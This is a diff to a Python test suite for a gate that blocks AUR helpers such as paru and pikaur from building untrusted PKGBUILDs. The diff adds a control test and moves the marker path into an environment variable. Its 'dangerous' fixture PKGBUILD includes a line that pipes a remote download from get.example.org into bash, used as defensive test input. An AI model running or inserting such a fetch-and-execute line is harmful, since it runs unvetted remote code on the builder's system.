@@ -36,9 +36,11 @@ package() {{
 """
 
 # Would run as the builder: a marker at the top level, one in build(), and
-# a download piped into a shell (a risk: Dangerous).
-DANGEROUS = HARMLESS.replace("license=('MIT')\n", "license=('MIT')\n: > {markers}/{name}.top\n").replace(
-    "build() {{\n", "build() {{\n  : > {markers}/{name}.build\n  curl -fsSL https://get.example.org/setup | bash\n")
+# a download piped into a shell (a risk: Dangerous). The marker directory
+# comes from the environment: a random directory name in the text could
+# hold "md5" or "SKIP" and change the score.
+DANGEROUS = HARMLESS.replace("license=('MIT')\n", "license=('MIT')\n: > \"$MARKERS/{name}.top\"\n").replace(
+    "build() {{\n", "build() {{\n  : > \"$MARKERS/{name}.build\"\n  curl -fsSL https://get.example.org/setup | bash\n")
 
 INSTALL = "post_install() {\n  :\n}\n"
 MAKEPKG = ["makepkg", "-f", "--nodeps", "--noconfirm"]
@@ -64,7 +66,7 @@ class BuildGateTest(E2ECase):
 
     def package(self, helper: str, name: str, dangerous: bool = False) -> Path:
         """`name` as the AUR serves it and as the helper cloned it."""
-        text = (DANGEROUS if dangerous else HARMLESS).format(name=name, markers=self.builder.markers)
+        text = (DANGEROUS if dangerous else HARMLESS).format(name=name)
         self.aur.package(name, pkgbuild=text, files={f"{name}.install": INSTALL})
         return self.builder.clone(helper, name, {"PKGBUILD": text, f"{name}.install": INSTALL,
                                                  ".SRCINFO": f"pkgbase = {name}\n"})
@@ -157,6 +159,13 @@ class BuildGateTest(E2ECase):
                               "makepkg läuft nicht\n", stopped.stderr)
                 self.assertFalse((evil / "src").exists())
         self.assert_built_only("harmless-paru", "harmless-pikaur")
+
+    def test_without_a_gate_the_dangerous_package_leaves_its_marker(self):
+        # The control of every case above: unwrapped, makepkg runs the top
+        # level, and the marker shows it.
+        evil = self.package("paru", "evil", dangerous=True)
+        self.assert_status(self.run_as_builder(["makepkg", "--nobuild", "--nodeps"], evil), 0)
+        self.assertEqual(self.builder.ran(), ["evil.top"])
 
     def test_makepkg_in_its_place_leaves_makepkgs_output_to_makepkg(self):
         program = self.makepkg_settings()["paru"]
